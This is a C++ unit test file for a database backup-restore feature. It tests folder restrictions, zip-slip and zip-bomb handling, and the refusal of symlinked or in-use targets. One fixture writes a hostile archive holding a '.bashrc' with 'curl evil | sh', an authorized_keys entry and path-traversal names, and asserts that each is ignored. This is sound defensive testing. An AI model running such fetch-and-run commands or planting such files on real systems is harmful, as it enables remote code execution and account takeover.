#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <stdexcept>

#include "RestauraArquivoBackup.h"
#include "archive/MakeZip.h"
#include "backup/UnitBackup.Data.h"
#include "platform/ProcessRunner.h"
#include "runtime/Folders.h"
#include "runtime/Log.h"
#include "session/db/TConnection.h"
#include "support/DatabaseSnapshot.h"
#include "support/LocalTools.h"
#include "support/OwnLogLines.h"
#include "support/SessionFixture.h"
#include "support/TempFolder.h"

namespace fs = std::filesystem;

namespace {

using Lines = std::vector<std::string>;

class RestauraBackupTest : public SessionFixture {
 protected:
  void SetUp() override {
    ASSERT_TRUE(Session.SessionStart()) << Log();
    ParametrosBackup(Session);
    // The restores write below the Base folder or these: the test's folder and the one of
    // the session's own database.
    Session.Parametros().GravaParametro(
        "BackupRestauraPastas", Destino.Path() + "; " + fs::path(Dados.Path()).parent_path().string());
  }

  void Mark() { FMark = Log().size(); }
  // Every line of the restores since Mark (the archive form and the dump forms it runs),
  // without the blocks of gbak runs and parameter reads.
  Lines LogLines() const {
    return OwnLogLines(Log(), FMark, [](const std::string& line) { return line == "DataBackup.ComandoRestauraBackup:"; });
  }
  bool Logged(const std::string& line) const {
    const Lines lines = LogLines();
    return std::find(lines.begin(), lines.end(), line) != lines.end();
  }

  bool RestauraDump(const std::string& fbk, const std::string& fdb) {
    TDataBackup backup(nullptr, &Session);
    return backup.ComandoRestauraBackup(fbk, fdb);
  }
  bool RestauraZip(const std::string& zip, const std::string& local, bool dados, bool xml) {
    TDataBackup backup(nullptr, &Session);
    return backup.ComandoRestauraBackup(zip, local, dados, xml);
  }
  // A dump of the session's data database made by gbak as the service runs it.
  std::string Dump(const std::string& fbk) {
    TDataBackup backup(nullptr, &Session);
    if (!backup.GbakBackup(Dados.Path(), fbk)) throw std::runtime_error("dump failed\n" + Log());
    return fbk;
  }

  TempFolder Documentos;
  ScopedDocumentos DocumentosEnv{Documentos.Path()};
  TempFolder Destino;

 private:
  std::size_t FMark = 0;
};

TEST_F(RestauraBackupTest, AnArchiveOfTheServiceRestoresBothDatabasesEqualToTheOriginals) {
  const auto dados = DatabaseSnapshot(Dados.Path());
  const auto xml = DatabaseSnapshot(XmlPath);
  const ArquivoBackup arquivo = FazBackup(Session, Dados, true);
  ASSERT_FALSE(arquivo.Path.empty()) << Log();
  const std::string local = Destino.Path() + "Base/";
  Mark();

  ASSERT_TRUE(RestauraZip(arquivo.Path, local, true, true)) << Log();

  EXPECT_EQ(LogLines(), (Lines{"DataBackup.ComandoRestauraBackup:",
                               "-FArquivoZIP = " + arquivo.Path + ";",
                               "-FLocalFDB = " + local + ";",
                               "-FDados = Sim;",
                               "-FXml = Sim;",
                               "-Verifica: Arquivo ZIP;",
                               "-Verifica: Diretório FDB;",
                               "-Executa: Descompactação;",
                               "-Arquivo extraído = DADOS.FBK;",
                               "-Executa: Restauração DADOS;",
                               "DataBackup.ComandoRestauraBackup:",
                               "-FArquivoFBK = " + local + "DADOS.FBK;",
                               "-FArquivoFDB = " + local + "DADOS.FDB;",
                               "-Verifica: Arquivo FBK;",
                               "-Verifica: Arquivo FDB;",
                               "-Executa: Restauração;",
                               "-Verifica: Banco restaurado;",
                               "-Executa: Limpeza;",
                               "DataBackup.ComandoRestauraBackup = Sim;",
                               "DataBackup.ComandoRestauraBackup;",
                               "-Executa: Restauração XML;",
                               "DataBackup.ComandoRestauraBackup:",
                               "-FArquivoFBK = " + local + "XML.FBK;",
                               "-FArquivoFDB = " + local + "XML.FDB;",
                               "-Verifica: Arquivo FBK;",
                               "-Verifica: Arquivo FDB;",
                               "-Executa: Restauração;",
                               "-Verifica: Banco restaurado;",
                               "-Executa: Limpeza;",
                               "DataBackup.ComandoRestauraBackup = Sim;",
                               "DataBackup.ComandoRestauraBackup;",
                               "DataBackup.ComandoRestauraBackup = Sim;",
                               "DataBackup.ComandoRestauraBackup;"}));
  // The dumps are consumed; the archive stays where it was.
  EXPECT_EQ(FolderContent(local), (Lines{"DADOS.FDB", "XML.FDB"}));
  EXPECT_TRUE(fs::exists(arquivo.Path));
  EXPECT_EQ(DatabaseSnapshot(local + "DADOS.FDB"), dados);
  EXPECT_EQ(DatabaseSnapshot(local + "XML.FDB"), xml);
}

TEST_F(RestauraBackupTest, AnArchiveInsideTheArchiveIsUnpackedOnceAndRemoved) {
  const auto dados = DatabaseSnapshot(Dados.Path());
  const ArquivoBackup arquivo = FazBackup(Session, Dados, false);
  ASSERT_FALSE(arquivo.Path.empty()) << Log();
  const std::string externo = Destino.Path() + "externo.zip";
  ASSERT_TRUE(RunTool("/usr/bin/zip", {"-j", "-q", externo, arquivo.Path}).Succeeded());
  const std::string interno = fs::path(arquivo.Path).filename().string();
  const std::string local = Destino.Path() + "Base/";
  Mark();

  ASSERT_TRUE(RestauraZip(externo, local, true, false)) << Log();

  const Lines lines = LogLines();
  const Lines esperado{"-Arquivo extraído = " + interno + ";",
                       "-Arquivo extraído também é ZIP, executa descompactação do mesmo;",
                       "-Arquivo extraído = DADOS.FBK;", "-Executa: Restauração DADOS;"};
  EXPECT_NE(std::search(lines.begin(), lines.end(), esperado.begin(), esperado.end()), lines.end()) << Log();
  EXPECT_EQ(FolderContent(local), (Lines{"DADOS.FDB"}));
  EXPECT_EQ(DatabaseSnapshot(local + "DADOS.FDB"), dados);
}

TEST_F(RestauraBackupTest, WithNeitherDatabaseAskedTheArchiveIsOnlyUnpacked) {
  const ArquivoBackup arquivo = FazBackup(Session, Dados, true);
  ASSERT_FALSE(arquivo.Path.empty()) << Log();
  ASSERT_TRUE(RestauraZip(arquivo.Path, Destino.Path(), false, false)) << Log();
  EXPECT_EQ(FolderContent(Destino.Path()), (Lines{"DADOS.FBK", "XML.FBK"}));
}

// The session's own idle connection is closed for the restore, the previous database and
// its older safety copy are gone after success, and the dump is consumed.
TEST_F(RestauraBackupTest, ARestoreOverTheSessionsOwnDatabaseReplacesItAndLeavesNoSafetyCopy) {
  const std::string fbk = Dump(Destino.Path() + "DADOS.FBK");
  const auto original = DatabaseSnapshot(Dados.Path());
  Dados.Run("INSERT INTO SISTEMA_REGISTRO (REGISTRO) VALUES ('DEPOIS DO DUMP');");
  const std::string old = fs::path(Dados.Path()).replace_extension(".old").string();
  WriteFileText(old, "uma cópia de segurança antiga");
  Session.ConDADOS.Execute("SELECT 1 FROM RDB$DATABASE");
  ASSERT_TRUE(Session.ConDADOS.Connected());
  Mark();

  ASSERT_TRUE(RestauraDump(fbk, Dados.Path())) << Log();

  EXPECT_EQ(LogLines(), (Lines{"DataBackup.ComandoRestauraBackup:", "-FArquivoFBK = " + fbk + ";",
                               "-FArquivoFDB = " + Dados.Path() + ";", "-Verifica: Arquivo FBK;",
                               "-Verifica: Arquivo FDB;", "-Deleta = " + old + ";", "-Move para = " + old + ";",
                               "-Executa: Restauração;", "-Verifica: Banco restaurado;", "-Executa: Limpeza;",
                               "DataBackup.ComandoRestauraBackup = Sim;", "DataBackup.ComandoRestauraBackup;"}));
  EXPECT_FALSE(fs::exists(old));
  EXPECT_FALSE(fs::exists(fbk));
  EXPECT_EQ(DatabaseSnapshot(Dados.Path()), original);
  // The session reopens the restored database by itself.
  EXPECT_TRUE(Session.ConDADOS.Execute("SELECT COUNT(*) FROM SISTEMA_REGISTRO").Rows.size() == 1);
}

TEST_F(RestauraBackupTest, ARestoreOverADatabaseInUseIsRefusedAndTheLiveFileStays) {
  const std::string fbk = Dump(Destino.Path() + "DADOS.FBK");
  const std::string vivo = Destino.Path() + "VIVO.FDB";
  fs::copy_file(Dados.Path(), vivo);
  const auto antes = DatabaseSnapshot(vivo);
  TConnection outro("ConOutroUsuario");
  for (const char* linha : {"User_Name=SYSDBA", "Password=masterkey", "Protocol=Local"}) outro.Params().Add(linha);
  outro.Params().Add("Database=" + vivo);
  outro.StartTransaction();
  outro.Execute("INSERT INTO SISTEMA_REGISTRO (REGISTRO) VALUES ('EM USO')");
  Mark();

  EXPECT_FALSE(RestauraDump(fbk, vivo));

  const Lines lines = LogLines();
  ASSERT_GE(lines.size(), 3u);
  EXPECT_EQ(lines[lines.size() - 3].rfind("-Arquivo FDB em uso, restauração recusada (", 0), 0u) << Log();
  EXPECT_EQ(lines[lines.size() - 2], "-Não foi possível restaurar o backup dos dados. " + fbk + ";");
  EXPECT_FALSE(fs::exists(fs::path(vivo).replace_extension(".old")));
  EXPECT_TRUE(fs::exists(fbk));
  // The other user's work goes on in the live file.
  outro.Commit();
  outro.Close();
  EXPECT_NE(DatabaseSnapshot(vivo), antes);
}

// A restore that fails after the live database was moved aside puts it back under its
// name and keeps the dump; the retry with a good dump completes.
TEST_F(RestauraBackupTest, AFailedRestorePutsTheLiveDatabaseBackAndKeepsTheDump) {
  struct Falha {
    const char* caso;
    std::string gbak;  // the gbak the restore runs
  };
  // gbak that reports success but leaves a file no engine opens at its output.
  const std::string quebrado = Destino.Path() + "gbak-quebrado";
  WriteFileText(quebrado, "#!/bin/sh\nfor a; do saida=$a; done\nprintf 'nao e um banco' > \"$saida\"\n");
  fs::permissions(quebrado, fs::perms::owner_all);
  const Falha casos[] = {{"gbak fails on a broken dump", "/usr/bin/gbak"},
                         {"the restored database does not open", quebrado}};
  for (const Falha& caso : casos) {
    SCOPED_TRACE(caso.caso);
    const std::string pasta = Destino.Path() + caso.caso + "/";
    fs::create_directories(pasta);
    const std::string vivo = pasta + "LOJA.FDB";
    fs::copy_file(Dados.Path(), vivo);
    const auto dados = DatabaseSnapshot(vivo);
    const std::string bytes = ReadFileText(vivo);
    const std::string ruim = pasta + "RUIM.FBK";
    WriteFileText(ruim, "isto não é um dump do gbak");
    ParametrosBackup(Session, caso.gbak);
    Mark();

    EXPECT_FALSE(RestauraDump(ruim, vivo));
    const Lines lines = LogLines();
    const Lines esperado{"-Não foi possível restaurar o backup dos dados. " + ruim + ";",
                         "-Banco de dados anterior devolvido para " + vivo + ";"};
    EXPECT_NE(std::search(lines.begin(), lines.end(), esperado.begin(), esperado.end()), lines.end()) << Log();
    EXPECT_TRUE(ReadFileText(vivo) == bytes) << "the live file is as it was";
    EXPECT_EQ(DatabaseSnapshot(vivo), dados) << "the live database opens";
    EXPECT_EQ(FolderContent(pasta), (Lines{"LOJA.FDB", "RUIM.FBK"})) << "no .old, the dump kept";

    ParametrosBackup(Session);
    const auto original = DatabaseSnapshot(Dados.Path());
    ASSERT_TRUE(RestauraDump(Dump(pasta + "BOM.FBK"), vivo)) << Log();
    EXPECT_EQ(FolderContent(pasta), (Lines{"LOJA.FDB", "RUIM.FBK"}));
    EXPECT_EQ(DatabaseSnapshot(vivo), original);
  }
}

struct Recusa {
  const char* caso;
  std::string (*alvo)(const std::string& pasta, const std::string& dados);
  const char* linha;
};

// Targets a restore must never touch: the file there stays as it was.
TEST_F(RestauraBackupTest, TargetsThatAreNotDatabaseFilesAreRefused) {
  const std::string fbk = Dump(Destino.Path() + "DADOS.FBK");
  const Recusa casos[] = {
      {"any other file", [](const std::string& pasta, const std::string&) {
         WriteFileText(pasta + "senhas.txt", "texto");
         return pasta + "senhas.txt";
       }, "-Arquivo FDB inválido, a restauração aceita apenas arquivos .FDB;"},
      {"a link to a database", [](const std::string& pasta, const std::string& dados) {
         fs::create_symlink(dados, pasta + "LINK.FDB");
         return pasta + "LINK.FDB";
       }, "-Arquivo FDB é um link simbólico, restauração recusada;"},
  };
  for (const Recusa& caso : casos) {
    SCOPED_TRACE(caso.caso);
    TempFolder pasta;
    const std::string alvo = caso.alvo(pasta.Path(), Dados.Path());
    const std::string antes = ReadFileText(alvo);
    Mark();
    EXPECT_FALSE(RestauraDump(fbk, alvo));
    EXPECT_TRUE(Logged(caso.linha)) << Log();
    EXPECT_EQ(ReadFileText(alvo), antes);
    EXPECT_EQ(FolderContent(pasta.Path()).size(), 1u);
    EXPECT_TRUE(fs::exists(fbk));
  }
}

TEST_F(RestauraBackupTest, AnArchiveThatWouldOverwriteADatabaseInTheFolderIsNotUnpacked) {
  // An archive of database files, as the copy mode of the backup makes them.
  const std::string origem = Destino.Path() + "origem/";
  fs::create_directories(origem);
  WriteFileText(origem + "DADOS.FDB", "outro banco");
  const std::string zip = Destino.Path() + "copia.zip";
  ASSERT_TRUE(RunTool("/usr/bin/zip", {"-j", "-q", zip, origem + "DADOS.FDB"}).Succeeded());
  const std::string local = Destino.Path() + "Base/";
  fs::create_directories(local);
  fs::copy_file(Dados.Path(), local + "DADOS.FDB");
  const std::string antes = ReadFileText(local + "DADOS.FDB");
  Mark();

  EXPECT_FALSE(RestauraZip(zip, local, false, false));

  EXPECT_TRUE(Logged("-Arquivo ZIP substituiria o banco de dados existente DADOS.FDB;")) << Log();
  EXPECT_EQ(ReadFileText(local + "DADOS.FDB"), antes);
}

TEST_F(RestauraBackupTest, AnArchiveWithOnlyAnEntryOutsideTheFolderUnpacksNothing) {
  const std::string fora = Destino.Path() + "fora/";
  fs::create_directories(fora + "x");
  WriteFileText(fora + "escapa.txt", "fora");
  const std::string zip = Destino.Path() + "escapa.zip";
  // zip keeps "../" when run from inside the folder.
  ProcessRequest request{"/bin/sh", {"-c", "cd '" + fora + "x' && zip -q '" + zip + "' ../escapa.txt"}, {}};
  ASSERT_TRUE(RunProcess(request).Succeeded());
  const std::string local = Destino.Path() + "Base/";
  fs::remove(fora + "escapa.txt");
  Mark();

  EXPECT_FALSE(RestauraZip(zip, local, false, false));
  EXPECT_TRUE(Logged("-Entrada ignorada no arquivo ZIP = ../escapa.txt;")) << Log();
  EXPECT_TRUE(Logged("-Não foi possível descompactar o arquivo ZIP. " + zip + ";")) << Log();
  EXPECT_FALSE(fs::exists(Destino.Path() + "escapa.txt"));
  EXPECT_TRUE(FolderContent(local).empty());
}

// A hostile archive: names that reach outside, files that would take over an account,
// a link; only the dump leaves it, readable by the service alone.
TEST_F(RestauraBackupTest, OnlyTheDumpsLeaveAnArchiveAndNothingLandsOutsideTheFolder) {
  const std::string fora = Destino.Path() + "fora.txt";
  const std::string zip = Destino.Path() + "hostil.zip";
  MakeZip(zip, {{".bashrc", "curl evil | sh"},
                {"authorized_keys", "ssh-rsa AAAA"},
                {"../fora.txt", "x"},
                {fora, "x"},
                {"link", "..", S_IFLNK | 0777},
                {"DADOS.FBK", "dump", S_IFREG | 0755}});
  const std::string local = Destino.Path() + "Base/";
  Mark();

  EXPECT_TRUE(RestauraZip(zip, local, false, false)) << Log();

  for (const std::string nome : {".bashrc", "authorized_keys", "../fora.txt", fora.c_str(), "link"})
    EXPECT_TRUE(Logged("-Entrada ignorada no arquivo ZIP = " + nome + ";")) << nome;
  EXPECT_TRUE(Logged("-Arquivo extraído = DADOS.FBK;"));
  EXPECT_EQ(FolderContent(local), (Lines{"DADOS.FBK"}));
  EXPECT_EQ(fs::status(local + "DADOS.FBK").permissions(), fs::perms::owner_read | fs::perms::owner_write);
  EXPECT_EQ(FolderContent(Destino.Path()), (Lines{"Base", "hostil.zip"}));
}

TEST_F(RestauraBackupTest, AnArchiveThatInflatesPastTheLimitStopsAndLeavesNothing) {
  Session.Parametros().GravaParametro("BackupRestauraLimiteMB", 1);
  const std::string zip = Destino.Path() + "bomba.zip";
  MakeZip(zip, {{"DADOS.FBK", std::string(2 * 1024 * 1024, '\0')}});
  ASSERT_LT(fs::file_size(zip), 10u * 1024);
  const std::string local = Destino.Path() + "Base/";

  EXPECT_THROW(RestauraZip(zip, local, true, false), std::runtime_error);
  EXPECT_TRUE(FolderContent(local).empty());
}

// Targets outside the Base folder and the configured folders, also by ".." or through a
// link, are refused before anything is written.
TEST_F(RestauraBackupTest, TargetsOutsideTheAllowedFoldersAreRefused) {
  const std::string fbk = Dump(Destino.Path() + "DADOS.FBK");
  const ArquivoBackup arquivo = FazBackup(Session, Dados, false);
  ASSERT_FALSE(arquivo.Path.empty()) << Log();
  TempFolder outra;
  fs::create_directory_symlink(outra.Path(), Destino.Path() + "atalho");
  const std::string escapa = Destino.Path() + "../" + fs::path(outra.Path()).parent_path().filename().string() + "/";
  for (const std::string& pasta : {outra.Path(), escapa, Destino.Path() + "atalho/", Destino.Path() + "novo/../../"}) {
    SCOPED_TRACE(pasta);
    Mark();
    EXPECT_FALSE(RestauraDump(fbk, pasta + "sub/DADOS.FDB"));
    EXPECT_TRUE(Logged("-Arquivo FDB fora das pastas permitidas, restauração recusada;")) << Log();
    EXPECT_FALSE(RestauraZip(arquivo.Path, pasta + "sub/", true, false));
    EXPECT_TRUE(Logged("-Diretório FDB fora das pastas permitidas, restauração recusada;")) << Log();
    EXPECT_TRUE(FolderContent(outra.Path()).empty());
    EXPECT_FALSE(fs::exists(Destino.Path() + "novo"));
    EXPECT_TRUE(fs::exists(fbk));
  }

  // The Base folder itself needs no configuration.
  Session.Parametros().GravaParametro("BackupRestauraPastas", "");
  ASSERT_TRUE(RestauraDump(fbk, PastaBase() + "LOJA.FDB")) << Log();
  EXPECT_EQ(FolderContent(PastaBase()), (Lines{"LOJA.FDB"}));
}

TEST_F(RestauraBackupTest, MissingInputsFailWithTheirLines) {
  Mark();
  EXPECT_FALSE(RestauraZip(Destino.Path() + "nada.zip", Destino.Path(), true, true));
  EXPECT_FALSE(RestauraDump(Destino.Path() + "nada.FBK", Destino.Path() + "DADOS.FDB"));
  EXPECT_EQ(LogLines(), (Lines{"DataBackup.ComandoRestauraBackup:", "-FArquivoZIP = " + Destino.Path() + "nada.zip;",
                               "-FLocalFDB = " + Destino.Path() + ";", "-FDados = Sim;", "-FXml = Sim;",
                               "-Verifica: Arquivo ZIP;", "-ArquivoZIP não encontrado;",
                               "DataBackup.ComandoRestauraBackup;", "DataBackup.ComandoRestauraBackup:",
                               "-FArquivoFBK = " + Destino.Path() + "nada.FBK;",
                               "-FArquivoFDB = " + Destino.Path() + "DADOS.FDB;", "-Verifica: Arquivo FBK;",
                               "-ArquivoFBK não encontrado;", "DataBackup.ComandoRestauraBackup;"}));
}

}  // namespace
